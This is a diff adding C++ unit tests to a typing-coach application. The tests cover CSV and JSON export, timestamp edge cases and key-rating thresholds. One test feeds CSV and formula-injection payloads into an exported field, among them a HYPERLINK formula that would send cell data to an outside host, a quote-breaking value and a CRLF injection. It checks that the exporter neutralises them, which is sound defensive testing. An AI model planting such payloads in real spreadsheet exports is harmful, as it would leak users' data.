@@ -9,6 +9,7 @@
 #include <gtest/gtest.h>
 #include <nlohmann/json.hpp>
 
+#include "src/coach/drill.hpp"
 #include "src/coach/export.hpp"
 #include "src/coach/keys_view.hpp"
 #include "src/coach/progress.hpp"
@@ -299,6 +300,92 @@ TEST(export_lines, json_objects_read_back_with_nulls_for_what_is_unknown_or_not_
     EXPECT_EQ(h["net_wpm"], 12.5);
     EXPECT_EQ(h["accuracy"], 95.25);
     EXPECT_EQ(h["source"], "history");
+}
+
+// Splits a CSV line as a spreadsheet does: commas outside quotes, doubled quotes inside them.
+std::vector<std::string> csv_cells(const std::string& line) {
+    std::vector<std::string> cells(1);
+    bool quoted = false;
+    for (std::size_t i = 0; i < line.size() && line[i] != '\n'; ++i) {
+        const char c = line[i];
+        if (quoted && c == '"' && i + 1 < line.size() && line[i + 1] == '"') cells.back() += line[++i];
+        else if (c == '"') quoted = !quoted;
+        else if (c == ',' && !quoted) cells.emplace_back();
+        else cells.back() += c;
+    }
+    return cells;
+}
+
+TEST(export_lines, a_keys_field_that_does_not_read_is_left_empty_and_no_cell_is_a_formula) {
+    const char* figures = "2026-12-22T07:05:09+01:00\t3\tstandard\t4\t7\t1\t3\t30\t2.800\t12.00\t2.40\t85.71\t";
+    const std::string hostile[] = {"=HYPERLINK(\"http://x\"&A1,\"click\")", "a\",evil,\"", "+a:7:3:s*3", "-1", "@SUM(A1)",
+                                   "a:7:3:s*2", "a:7:3:s*3\r\nx"};
+    for (const std::string& keys : hostile) {
+        const block b = logged(figures);
+        const std::string line = keyquill::coach::csv_line(b, keys);
+        const std::vector<std::string> cells = csv_cells(line);
+        ASSERT_EQ(cells.size(), 14u) << line;
+        EXPECT_EQ(cells[12], "") << line;
+        for (const std::string& cell : cells) {
+            if (!cell.empty()) {
+                EXPECT_EQ(std::string("=+-@").find(cell[0]), std::string::npos) << line;
+            }
+        }
+        const nlohmann::json o = nlohmann::json::parse(keyquill::coach::json_object(b, keys));
+        EXPECT_TRUE(o["keys"].is_null()) << keys;
+    }
+    const block fine = logged(figures);
+    EXPECT_EQ(csv_cells(keyquill::coach::csv_line(fine, "a:7:3:s*3"))[12], "a:7:3:s*3");
+}
+
+TEST(export_lines, the_time_keeps_a_four_digit_year_and_an_offset_past_a_day) {
+    block b = typed_block(keyquill::days_from_civil(0, 1, 1) * 86400 + 3600, 1, 1, 1);
+    b.utc_offset = 0;
+    EXPECT_EQ(keyquill::coach::csv_line(b, "").substr(0, 26), "0000-01-01T01:00:00+00:00,");
+    b.when = keyquill::days_from_civil(2026, 12, 22) * 86400;
+    b.utc_offset = 24 * 3600 + 30 * 60;
+    EXPECT_EQ(keyquill::coach::csv_line(b, "").substr(0, 26), "2026-12-23T00:30:00+24:30,");
+    b.utc_offset = -(24 * 3600 + 59 * 60);
+    EXPECT_EQ(keyquill::coach::csv_line(b, "").substr(0, 26), "2026-12-20T23:01:00-24:59,");
+    b.lines = 65535;
+    b.keystrokes = 3000000000;
+    b.typos = 2500000000;
+    b.errors = 2400000000;
+    const std::vector<std::string> cells = csv_cells(keyquill::coach::csv_line(b, ""));
+    EXPECT_EQ(cells[3], "65535");
+    EXPECT_EQ(cells[4], "3000000000");
+    EXPECT_EQ(cells[5], "2400000000");
+    EXPECT_EQ(cells[6], "2500000000");
+}
+
+// The keys view and the drill rate a key alike: from the given number of tries on, never below.
+TEST(key_rating, a_key_is_rated_from_the_fewest_tries_on_in_the_view_and_the_drill_alike) {
+    constexpr std::uint64_t fewest = 20;
+    for (const std::uint64_t tries : {fewest - 1, fewest, fewest + 1}) {
+        auto totals = std::make_unique<key_totals>();
+        totals->asked['q'] = tries;
+        totals->missed['q'] = 5;
+        totals->instead['q']['w'] = 5;
+        const bool rated = tries >= fewest;
+        EXPECT_EQ(keyquill::coach::rate_of(*totals, 'q').rated(fewest), rated) << tries;
+        const std::string view = joined(keyquill::coach::render_weak_keys(*totals, fewest, 10, 80));
+        EXPECT_EQ(view.find("weakest keys") != std::string::npos, rated) << tries << "\n" << view;
+        EXPECT_EQ(view.find("not yet known") != std::string::npos, !rated) << tries << "\n" << view;
+        const keyquill::coach::key_choice drill = keyquill::coach::choose_weak_keys(*totals, 1, fewest, 7);
+        EXPECT_EQ(drill.rated, rated ? 1u : 0u) << tries;
+    }
+    auto none = std::make_unique<key_totals>();
+    EXPECT_FALSE(keyquill::coach::rate_of(*none, 'q').rated(0)) << "a key never asked for is never rated";
+}
+
+TEST(progress_view, a_block_of_year_0_is_dated_with_four_digits) {
+    block_set set;
+    set.blocks.push_back(typed_block(keyquill::days_from_civil(0, 1, 1) * 86400 + 3600, 30, 95));
+    set.blocks.push_back(typed_block(keyquill::days_from_civil(2026, 12, 22) * 86400, 30, 95));
+    const std::vector<std::string> lines =
+        keyquill::coach::render_progress(set, keyquill::coach::summarise(set.blocks, 1797900000), screen{});
+    ASSERT_FALSE(lines.empty());
+    EXPECT_NE(lines[0].find("0000-01-01 to 2026-12-22"), std::string::npos) << lines[0];
 }
 
 }  // namespace
